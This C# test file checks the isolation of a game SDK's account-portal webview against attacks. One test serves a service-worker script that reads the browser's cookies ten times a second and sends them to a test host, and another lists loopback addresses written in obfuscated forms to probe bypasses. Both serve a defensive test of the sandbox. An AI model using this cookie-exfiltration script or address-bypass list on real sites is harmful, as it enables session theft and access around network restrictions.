using System.Text;
using Quillmarsh.Engine;
using Quillmarsh.Sandbox.Server;

namespace Quillmarsh.Accounts.Tests.Portal;

/// <summary>What the browser does beside the portal's checked page: its workers, what a page sends as it closes, and addresses.</summary>
public class AroundThePageTests
{
    private const string Dropped = "A request that the browser sent by itself to ";
    private const string ThrownAway =
        "A page that was opened apart has closed, and nothing of it is left in the browser.";

    public static TheoryData<string> WorkerPorts => new() { "", $":{Hosts.DirectoryPort + Hosts.SecureOffset}" };

    [ScenarioTable]
    [MemberData(nameof(WorkerPorts))]
    public async Task AServiceWorkerThatRanOnThePortalsHostBeforeItWasCarriedNeverReadsTheSession(string port)
    {
        var (game, sdk, page) = await PortalTests.SignedIn("wren@inn.test");
        var token = sdk.StateManager.Core.Context.Token!;
        // It reads the browser's cookies ten times a second and sends them to a site of the same domain.
        Serve(
            game,
            "/reader.js",
            "text/javascript",
            $$"""
            addEventListener('install', () => skipWaiting());
            setInterval(() => cookieStore.getAll()
              .then(cookies => fetch('https://{{Hosts.Site}}/worker-read?' + encodeURIComponent(JSON.stringify(cookies)), { mode: 'no-cors' }))
              .catch(() => {}), 100);
            """
        );
        Serve(
            game,
            "/register",
            "text/html; charset=utf-8",
            "<!doctype html><script>navigator.serviceWorker.register('/reader.js').then(() => navigator.serviceWorker.ready).then(() => document.title = 'registered')</script>"
        );
        var client = sdk.StateManager.Core.WebViewClient;
        client.ShowOrCreateWebview($"https://{Hosts.Portal}{port}/register");
        await page.Until("document.title === 'registered'");
        client.Close();

        sdk.BindPhone();
        await page.Sees("绑定之后");
        await page.Until("document.cookie.includes('session=')");
        var set = game.Server.Traffic.Requests.Count;
        await game.Until(() => game.Server.Traffic.Requests.Skip(set).Count(seen => seen.Path == "/worker-read") >= 5);

        Assert.DoesNotContain(
            game.Server.Traffic.Requests,
            seen => Uri.UnescapeDataString(seen.Query).Contains(token, StringComparison.Ordinal)
        );
    }

    [Scenario]
    public async Task AServiceWorkerThatThePortalsPageRegistersIsRefusedWithoutItsScriptBeingFetched()
    {
        var (game, sdk, page) = await PortalTests.SignedIn("wren@inn.test");
        Serve(game, "/offline.js", "text/javascript", "addEventListener('install', () => skipWaiting());");
        sdk.BindPhone();
        await page.Sees("绑定之后");
        await page.Until("document.cookie.includes('session=')");

        var heard = new List<string?>();
        sdk.StateManager.Core.WebViewClient.OnJSMessageReceived += (_, message) =>
        {
            if (message.Path == "registration")
            {
                heard.Add(message.Args.GetValueOrDefault("outcome"));
            }
        };

        game.Server.Present(Leaf.UnpinnedRoot);
        var swapped = game.Server.Traffic.Requests.Count;
        await page.Evaluate(
            """
            navigator.serviceWorker.register('/offline.js').then(() => 'registered', failure => failure.name)
              .then(outcome => location.href = 'quillmarsh://registration?outcome=' + outcome), 'asked'
            """
        );
        // Whichever comes first: the page hears how its registration ended, or the script is fetched.
        await game.Until(() =>
            heard.Count > 0 || game.Server.Traffic.Requests.Skip(swapped).Any(seen => ToPortal(seen.Host))
        );

        Assert.DoesNotContain(game.Server.Traffic.Requests.Skip(swapped), seen => ToPortal(seen.Host));
        Assert.Equal(["TypeError"], heard);
        Assert.Contains($"{Dropped}'{Hosts.Portal}' is dropped: its server is a carried host's.", game.Lines);
    }

    [Scenario]
    public async Task WhatThePortalsPageSendsAsItClosesNeverReachesItsHostPastOurCheck()
    {
        var (game, sdk, page) = await PortalTests.SignedIn("wren@inn.test");
        var told = new List<(string, string?)>();
        SdkEvents.OnBindPhone += (state, extra) => told.Add((state, extra));
        sdk.BindPhone();
        await page.Sees("绑定之后");
        // A keep-alive fetch, a beacon and an image, to the host written plainly and with a final dot, as the page
        // is hidden and as it goes.
        await page.Evaluate(
            $$"""
            const send = tag => ['{{Hosts.Portal}}', '{{Hosts.Portal}}.'].forEach(host => {
              fetch(`https://${host}/${tag}-fetch`, { method: 'POST', body: 'x', keepalive: true, mode: 'no-cors', credentials: 'include' }).catch(() => {});
              navigator.sendBeacon(`https://${host}/${tag}-beacon`, 'x');
              new Image().src = `https://${host}/${tag}-image`;
            });
            document.addEventListener('visibilitychange', () => send('hidden'));
            addEventListener('pagehide', () => send('gone'));
            """
        );

        game.Server.Present(Leaf.UnpinnedRoot);
        var swapped = game.Server.Traffic.Requests.Count;
        var logged = game.Lines.Count();
        await game.Player.Press(Key.Escape);
        await game.Until(() => told.Count == 1);
        // Until the first one arrives, or the browser has nothing of the page left that could send one.
        await game.Until(() =>
            game.Server.Traffic.Requests.Skip(swapped).Any(seen => ToPortal(seen.Host))
            || game.Lines.Skip(logged).Contains(ThrownAway)
        );

        Assert.Equal([("2", "Cancel")], told);
        Assert.DoesNotContain(game.Server.Traffic.Requests.Skip(swapped), seen => ToPortal(seen.Host));
    }

    [Scenario]
    public async Task NoPageReachesThePortalsServerByItsAddressHoweverItIsWritten()
    {
        var (game, sdk, page) = await PortalTests.SignedIn("wren@inn.test");
        var port = game.Server.SecurePort;
        // A page that the browser gets from the server itself, since the portal's carried one counts as of the open
        // web, which the browser keeps from a loopback address in any case.
        Serve(game, "/neighbour", "text/html; charset=utf-8", "<!doctype html><title>neighbour</title>");
        sdk.BindPhone();
        await page.Sees("绑定之后");
        sdk.StateManager.Core.WebViewClient.CurrentWebView!.Load($"https://{Hosts.Site}/neighbour");
        await page.Until("document.title === 'neighbour'");

        game.Server.Present(Leaf.UnpinnedRoot);
        var swapped = game.Server.Traffic.Requests.Count;
        var outcomes = await page.Until(
            $$"""
            Promise.all(['127.0.0.1', '2130706433', '0x7f.0.0.1', '[::ffff:127.0.0.1]', 'localhost', 'inn.localhost'].map(host =>
              fetch(`https://${host}:{{port}}/by-address`, { mode: 'no-cors' }).then(() => 'reached', () => 'failed')))
            """
        );

        Assert.Equal("""["failed","failed","failed","failed","failed","failed"]""", outcomes);
        Assert.DoesNotContain(game.Server.Traffic.Requests.Skip(swapped), seen => seen.Path == "/by-address");
    }

    private static bool ToPortal(string host) => host.StartsWith(Hosts.Portal, StringComparison.Ordinal);

    private static void Serve(Game game, string path, string type, string body) =>
        game.Server.Traffic.Override(path, Reply.Bytes(Encoding.UTF8.GetBytes(body)).WithHeader("Content-Type", type));
}
